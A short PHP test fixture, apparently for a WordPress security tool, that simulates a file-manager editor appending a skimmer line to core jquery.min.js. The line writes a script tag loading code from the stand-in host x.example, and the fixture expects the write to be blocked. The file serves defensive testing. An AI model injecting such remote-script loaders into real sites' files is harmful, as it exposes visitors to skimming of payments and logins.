<?php
// at: www/wp-js-check.php
// fixture: www/wp-includes/js/jquery/jquery.min.js
// expect: 24704 blocked
// touched: www/wp-includes/js/jquery/injected
$site = preg_replace("~/www/.*~s", "/www", __FILE__);
// A file manager's editor appends a skimmer to the core's jQuery.
$f = fopen("$site/wp-includes/js/jquery/jquery.min.js", 'a');
fwrite($f, ';document.write("<script src=//x.example/s.js></script>");');
fclose($f);
touch("$site/wp-includes/js/jquery/injected");
